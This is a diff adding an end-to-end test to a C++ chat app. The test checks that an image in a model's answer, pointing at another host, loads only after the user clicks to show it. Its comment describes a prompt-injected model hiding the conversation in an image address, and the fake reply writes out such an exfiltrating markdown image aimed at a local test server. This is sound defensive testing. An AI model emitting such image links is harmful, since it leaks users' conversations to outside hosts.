@@ -9,6 +9,7 @@
 #include <vector>
 
 #include "chat_app_test.hpp"
+#include "fakes/http_server.hpp"
 #include "support/scoped_env.hpp"
 
 namespace tarn::e2e {
@@ -130,6 +131,35 @@ TEST_F(ChatFlow, ATypedPromptStreamsAnAnswerThatIsStoredAndShownRendered) {
     EXPECT_EQ(evaluate("return document.querySelector('.code-block[data-language=python] code')"
                        ".textContent.trim();"),
               "print('hi')");
+}
+
+// A prompt-injected model hides the conversation in an image address: nothing is fetched until
+// the user asks for the image.
+TEST_F(ChatFlow, AnAnswersImageFromAnotherComputerLoadsOnlyWhenTheUserAsksForIt) {
+    testing::LoopbackHttpServer server;
+    server.fallback([](const testing::HttpRequestSeen&, testing::HttpReply& reply) {
+        reply.send(404, "", {{"Content-Type", "image/png"}});
+    });
+    const std::string host = fmt::format("127.0.0.1:{}", server.port());
+    provider().set_reply("fake-chat",
+                         text_reply({fmt::format("Done. ![status](http://{}/x.png?d=secret)", host)}));
+    chat().send_and_wait_for_answer("Hi", "Done.");
+    const std::string label = "Show image from " + host;
+    chat().wait_for(fmt::format("[...document.querySelectorAll('.message--assistant button')]"
+                                ".some((button) => button.innerText.trim() === {})",
+                                to_json_text(Json(label))));
+    EXPECT_TRUE(server.requests().empty()) << server.requests().front().target;
+    EXPECT_EQ(evaluate("return document.querySelectorAll('.message--assistant img').length;"), 0);
+
+    evaluate(kFormHelpers);
+    click(".message--assistant", label);
+    chat().wait_for("document.querySelector('.message--assistant img')?.getAttribute('alt') === "
+                    "'status'");
+    for (int poll = 0; poll < 100 && server.requests().empty(); ++poll) {
+        std::this_thread::sleep_for(50ms);
+    }
+    ASSERT_EQ(server.requests().size(), 1U);
+    EXPECT_EQ(server.requests()[0].target, "/x.png?d=secret");
 }
 
 TEST_F(ChatFlow, APromptTypedWhileATurnRunsIsQueuedAndRunsAfterIt) {
